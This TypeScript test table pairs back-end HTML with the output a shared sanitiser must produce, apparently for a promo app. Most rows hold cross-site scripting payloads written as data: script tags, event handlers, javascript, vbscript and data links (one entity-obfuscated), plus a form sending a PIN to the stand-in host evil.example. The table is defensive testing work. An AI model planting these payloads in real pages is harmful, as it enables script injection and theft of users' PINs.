/**
 * One table of back-end HTML and what the shared sanitiser must make of it,
 * run by every package that shows such HTML, so their renderers cannot drift
 * apart. `absent` must not match the rendered markup; `links` are the
 * rendered links' addresses in order (null: the address was dropped).
 */
export interface BackendHtmlCase {
  /**
   * Completes the test title "makes $name safe", so it reads as a noun phrase.
   */
  readonly name: string;
  /**
   * Each row carries the text "Promo" outside the markup under test. The sanitiser test looks for
   * it afterwards, so a sanitiser that dropped everything would not pass.
   */
  readonly html: string;
  /**
   * Tested against the serialised markup, tags and attributes included. Left out where the row is
   * judged by its links alone.
   */
  readonly absent?: RegExp;
  /**
   * Compared with the href of every link in the result, so a row that sets it must list them all.
   * A link whose address was dropped still counts, as null: the element and its text stay. Left
   * out, links are not checked.
   */
  readonly links?: readonly (string | null)[];
}

/**
 * The rows fall into two kinds: markup that must lose something, and addresses that must survive
 * unchanged. Expected links are written as getAttribute returns them, with entities decoded:
 * "&amp;" in the app link's html is "&" in its links. In the entity-hidden row the parser turns
 * "&#x09;" into a tab inside the scheme name, so a plain comparison with "javascript:" would miss
 * it. A new row runs in each suite that uses the table, so it needs to hold for every renderer.
 */
export const backendHtmlCases: readonly BackendHtmlCase[] = [
  { name: "a script", html: "<p>Promo</p><script>window.hacked = true</script>", absent: /<script/i },
  {
    name: "an event handler",
    html: '<p>Promo</p><img src="x.png" onerror="window.hacked = true">',
    absent: /onerror/i,
  },
  {
    name: "a style sheet after the first element",
    html: "<p>Promo</p><style>body { display: none }</style>",
    absent: /<style|display/i,
  },
  {
    name: "a form with a field and a button",
    html: '<p>Promo</p><form action="https://evil.example/grab"><input name="pin"><button>Kirim</button><textarea></textarea><select><option>1</option></select></form>',
    absent: /<form|<input|<button|<textarea|<select|action=/i,
  },
  {
    name: "a handler inside a drawing",
    html: '<p>Promo</p><svg><a href="#" onclick="window.hacked = true">x</a></svg>',
    absent: /onclick/i,
  },
  { name: "a frame", html: '<p>Promo</p><iframe src="https://evil.example"></iframe>', absent: /<iframe/i },
  {
    name: "a javascript link",
    html: '<p>Promo</p><a href="javascript:window.hacked = true">klik</a>',
    links: [null],
  },
  {
    name: "an entity-hidden javascript link",
    html: '<p>Promo</p><a href="jav&#x09;ascript:window.hacked = true">klik</a>',
    links: [null],
  },
  { name: "a vbscript link", html: '<p>Promo</p><a href="VBScript:msgbox(1)">klik</a>', links: [null] },
  {
    name: "a data link that is not an image",
    html: '<p>Promo</p><a href="data:text/html,<script>alert(1)</script>">klik</a>',
    links: [null],
    absent: /data:text/i,
  },
  {
    name: "a link that would leave in another window",
    html: '<p>Promo</p><a href="https://kavoro.id/promo/1" target="_top">klik</a>',
    links: ["https://kavoro.id/promo/1"],
    absent: /target=/i,
  },
  {
    name: "an app link",
    html: '<p>Promo</p><a href="kavoro://open?page=promo_detail&amp;id=12">klik</a>',
    links: ["kavoro://open?page=promo_detail&id=12"],
  },
  { name: "a relative link", html: '<p>Promo</p><a href="/promo/12">klik</a>', links: ["/promo/12"] },
  {
    name: "another app's scheme",
    html: '<p>Promo</p><a href="whatsapp://send?phone=6281100000000">klik</a>',
    links: ["whatsapp://send?phone=6281100000000"],
  },
  {
    name: "web, mail and phone links",
    html: '<p>Promo</p><a href="https://kavoro.id">a</a><a href="mailto:cs@kavoro.id">b</a><a href="tel:+6281100000000">c</a>',
    links: ["https://kavoro.id", "mailto:cs@kavoro.id", "tel:+6281100000000"],
  },
];
